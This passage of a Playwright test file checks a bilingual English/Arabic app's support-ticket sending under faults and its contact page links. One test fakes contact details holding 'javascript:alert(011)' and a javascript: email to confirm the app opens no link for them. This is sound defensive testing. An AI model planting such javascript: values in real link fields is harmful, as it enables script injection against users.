    await topPage(page).getByRole('button', { name: /Photos do not upload|الصور لا تُرفع/ }).click();
    await expect(topPage(page).getByText('Follow-up number 14')).toBeInViewport();
    await expect(topPage(page).getByText('Follow-up number 1', { exact: true })).not.toBeInViewport();
  });

  test('a refused message stays in the field, a refused ticket keeps the sheet with its texts', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    await addFault(request, { path: '/api/v1/send-support-chat-message/1', status: 500, delayMs: 800 });
    await addFault(request, { path: '/api/v1/support-chat', method: 'POST', status: 422 });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Support', 'الدعم الفني'), '/supportChatRoute');

    const add = t(language, 'Add a new support ticket', 'اضافة تذكرة دعم جديدة');
    await topPage(page).getByRole('button', { name: add }).click();
    const sheet = page.getByRole('dialog', { name: add });
    await sheet.getByRole('textbox', { name: t(language, 'Ticket title', 'عنوان التذكرة') }).fill('Kept title');
    await sheet.getByRole('textbox', { name: t(language, 'Ticket description', 'وصف التذكرة') }).fill('Kept text');
    await sheet.getByRole('button', { name: add }).click();
    await expect(sheet.getByRole('button', { name: add })).toBeEnabled();
    await expect(sheet.getByRole('textbox', { name: t(language, 'Ticket title', 'عنوان التذكرة') })).toHaveValue('Kept title');
    await pressEscapeIn(sheet);
    await expect(sheet).toBeHidden();

    await topPage(page).getByRole('button', { name: /Photos do not upload|الصور لا تُرفع/ }).click();
    await expectTopRoute(page, '/messageTicketRoute');
    const field = topPage(page).getByRole('textbox', { name: t(language, 'Write your message', 'اكتب رسالتك') });
    await expect(field).toBeEnabled();
    await field.fill('Still broken');
    const send = topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') });
    expect(await send.boundingBox()).toMatchObject({ width: 48, height: 48 });
    await send.click();
    // While it is sent the field takes no input and the button is grey.
    await expect(field).toBeDisabled();
    await expect(send).toHaveCSS('background-color', 'rgb(126, 132, 141)');
    await expect(page.getByText(t(language, 'Something went wrong!', 'حدث خطأ ما!'))).toBeVisible();
    await expect(field).toBeEnabled();
    await expect(field).toHaveValue('Still broken');
  });

  test('a refused first load shows the empty view with the add button still there', async ({ page, request, language }) => {
    await storeSignedInMember(page, request, MONA);
    await addFault(request, { path: '/api/v1/support-chat', method: 'GET', status: 500 });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Support', 'الدعم الفني'), '/supportChatRoute');
    await expect(topPage(page).getByText(t(language, 'There is no data to display', 'لا يوجد بيانات للعرض'))).toBeVisible();
    await expect(topPage(page).getByRole('button', { name: t(language, 'Add a new support ticket', 'اضافة تذكرة دعم جديدة') })).toBeEnabled();
    await expectNoSeriousA11yViolations(page, 'the support tickets screen with nothing to show');
  });
});

test.describe('a ticket message whose reply was lost', () => {
  test('is asked about before it is sent again, and the thread holds it once', async ({ page, request, language }) => {
    const token = await storeSignedInMember(page, request, MONA);
    const field = await openPhotosTicket(page, language);
    await expectNoSeriousA11yViolations(page, 'the ticket messages screen');

    // The server stores the message and its reply breaks off; asking the thread then gets no answer either.
    await addFault(request, { path: '/api/v1/send-support-chat-message/1', drop: 'reply', times: 1 });
    await addFault(request, { path: '/api/v1/support-chat/1', drop: 'hang', times: 1 });
    await field.fill('Did my photos arrive?');
    await topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') }).click();
    await expect(page.getByText(t(language, 'No internet connection', 'انقطع الاتصال بالانترنت'))).toBeVisible({ timeout: 10_000 });
    await expect(field).toHaveValue('Did my photos arrive?');

    await page.mouse.move(195, 100);
    await expect(page.getByText(t(language, 'No internet connection', 'انقطع الاتصال بالانترنت'))).toBeHidden({ timeout: 10_000 });
    await topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') }).click();
    await expect(field).toHaveValue('');
    await expect(topPage(page).getByText('Did my photos arrive?')).toHaveCount(1);

    const thread = await memberGet(request, token, '/api/v1/support-chat/1');
    const messages = (thread.body.data as { messages: { content: string }[] }).messages;
    expect(messages.filter((message) => message.content === 'Did my photos arrive?')).toHaveLength(1);
  });
});

test.describe('a ticket message whose write outlasts the time-out', () => {
  test('is found when the member sends it again, and the thread holds it once', async ({ page, request, language }) => {
    test.setTimeout(60_000);
    const token = await storeSignedInMember(page, request, MONA);
    const field = await openPhotosTicket(page, language);

    // The server takes 6 s to store the message, twice the client's time-out: the check after the time-out finds nothing yet.
    await addFault(request, { path: '/api/v1/send-support-chat-message/1', delayMs: 6000, times: 1 });
    await field.fill('Is anyone looking at this?');
    await topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') }).click();
    await expect(page.getByText(t(language, 'No internet connection', 'انقطع الاتصال بالانترنت'))).toBeVisible({ timeout: 10_000 });
    await expect(field).toHaveValue('Is anyone looking at this?');

    const copies = async () => {
      const thread = await memberGet(request, token, '/api/v1/support-chat/1');
      return (thread.body.data as { messages: { content: string }[] }).messages.filter((message) => message.content === 'Is anyone looking at this?').length;
    };
    await expect.poll(copies, { timeout: 15_000 }).toBe(1);
    await page.mouse.move(195, 100);
    await expect(page.getByText(t(language, 'No internet connection', 'انقطع الاتصال بالانترنت'))).toBeHidden({ timeout: 10_000 });
    await topPage(page).getByRole('button', { name: t(language, 'Send', 'إرسال') }).click();
    await expect(field).toHaveValue('');
    await expect(topPage(page).getByText('Is anyone looking at this?')).toHaveCount(1);
    expect(await copies()).toBe(1);
  });
});

test.describe('contact page', () => {
  test('the cards open the dialler, WhatsApp and mail links built from the details', async ({ page, language }) => {
    const opened = await captureOpenedLinks(page);
    await storeGuest(page);
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Contact us', 'اتصل بنا'), '/contactUsRoute');
    const cards = topPage(page).getByRole('button', { name: /Call now|اتصل الان|24 Hours|24 ساعة|via email|البريد الالكتروني/ });
    await expect(cards).toHaveCount(4);
    await expectNoSeriousA11yViolations(page, 'the contact page');
    for (let index = 0; index < 4; index += 1) await cards.nth(index).click();
    await expect
      .poll(opened)
      .toEqual(['tel:+20223456789', 'https://api.whatsapp.com/send?phone=96265550101', 'mailto:support@kavelo.test', 'mailto:hello@kavelo.test']);
  });

  test('a value that is neither a number nor an address opens nothing', async ({ page, request, language }) => {
    const opened = await captureOpenedLinks(page);
    await storeGuest(page);
    const data = { phone_1: 'javascript:alert(011)', phone_2: '+962 6 555 0101', email_1: 'javascript:x@kavelo.test', email_2: 'hello@kavelo.test' };
    await addFault(request, { path: '/api/v1/contact_details', rawBody: JSON.stringify({ success: true, code: 200, message: '', data }) });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Contact us', 'اتصل بنا'), '/contactUsRoute');
    const cards = topPage(page).getByRole('button', { name: /Call now|اتصل الان|24 Hours|24 ساعة|via email|البريد الالكتروني/ });
    await expect(cards).toHaveCount(4);
    await expectNoSeriousA11yViolations(page, 'the contact page with values that are no number or address');
    for (let index = 0; index < 4; index += 1) await cards.nth(index).click();
    await expect
      .poll(opened)
      .toEqual(['https://api.whatsapp.com/send?phone=96265550101', 'mailto:hello@kavelo.test']);
    expect(await topRoute(page)).toBe('/contactUsRoute');
  });

  test('a refused first load offers the retry view, whose retry shows the cards', async ({ page, request, language }) => {
    await storeGuest(page);
    await addFault(request, { path: '/api/v1/contact_details', status: 500, times: 1 });
    await openAccountTab(page, language);
    await openTile(page, t(language, 'Contact us', 'اتصل بنا'), '/contactUsRoute');
    const retry = topPage(page).getByRole('button', { name: t(language, 'try again', 'إعادة المحاولة') });
    await expect(retry).toBeVisible();
    await expectNoSeriousA11yViolations(page, 'the contact retry view');
    await retry.click();
    await expect(topPage(page).getByRole('button', { name: /Call now|اتصل الان/ })).toBeVisible();
  });
});
